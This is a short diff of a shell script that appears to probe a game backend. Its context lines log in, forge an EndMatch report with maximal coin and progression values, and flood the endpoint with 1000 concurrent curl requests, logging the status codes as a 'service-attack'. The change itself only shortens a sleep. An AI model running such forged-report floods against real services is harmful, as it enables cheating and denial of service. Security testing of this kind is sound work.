@@ -23,7 +23,7 @@ echo "2. one GrantItemsToUser listing each booster 5000 times gives: $(jq -c '[.
 
 T=$(login "reports-$run-0123456789"); fn SyncGameState "$fresh" "$T" >/dev/null
 report='{"stage":{"stageId":0,"stageItemIndex":999999},"items":[{"id":"life","quantity":5}],"coinsAmount":2147483647,"progressionLevel":999999,"runId":638760000000000000}'
-sleep 11
+sleep 6
 seq 1000 | xargs -P 50 -I{} curl -s -o /dev/null -w '%{http_code}\n' -X POST "$B/v1/functions/execute" -H 'Content-Type: application/json' -H "Authorization: Bearer $T" \
   -d "{\"FunctionName\":\"EndMatch\",\"FunctionParameter\":$report}" | sort | uniq -c | tr '\n' ' ' > /tmp/service-attack.codes
 sleep 3
